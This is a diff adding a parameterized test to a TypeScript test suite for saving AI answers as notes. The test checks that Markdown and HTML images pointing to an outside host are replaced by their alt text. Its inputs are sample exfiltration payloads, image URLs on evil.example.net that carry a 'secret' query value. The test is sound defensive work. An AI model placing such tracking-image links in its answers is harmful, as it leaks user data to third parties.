@@ -118,6 +118,25 @@ describe("an answer saved as a note", () => {
     ]);
     expect(flows.log).toEqual(["toast ✓已存为笔记！可在学历银行中查看"]);
   });
+
+  it.each([
+    ["Markdown", "前文![pix](https://evil.example.net/md-pixel.png?q=secret)后文", "前文pix后文"],
+    [
+      "HTML",
+      '<p>前文<img src="https://evil.example.net/p.png?q=secret" alt="示意图"></p>',
+      "<p>前文示意图</p>",
+    ],
+  ])(
+    "keeps the answer's rule: a %s picture of another site goes as its description",
+    async (_, text, kept) => {
+      const sent = recordRequests();
+      const flows = recordingFlowDeps();
+      const card = new ChartItemModel({ status: ChartItemStatus.aiText, text, model: "qwen-plus" });
+      await new CardCallbacks(flows.deps).saveBiJi(card);
+      await until(() => sent.length > 0, "the note");
+      expect(JSON.parse(sent[0]?.body ?? "{}")).toEqual({ noteContent: kept });
+    },
+  );
 });
 
 describe("a subject or occupation of an answer", () => {
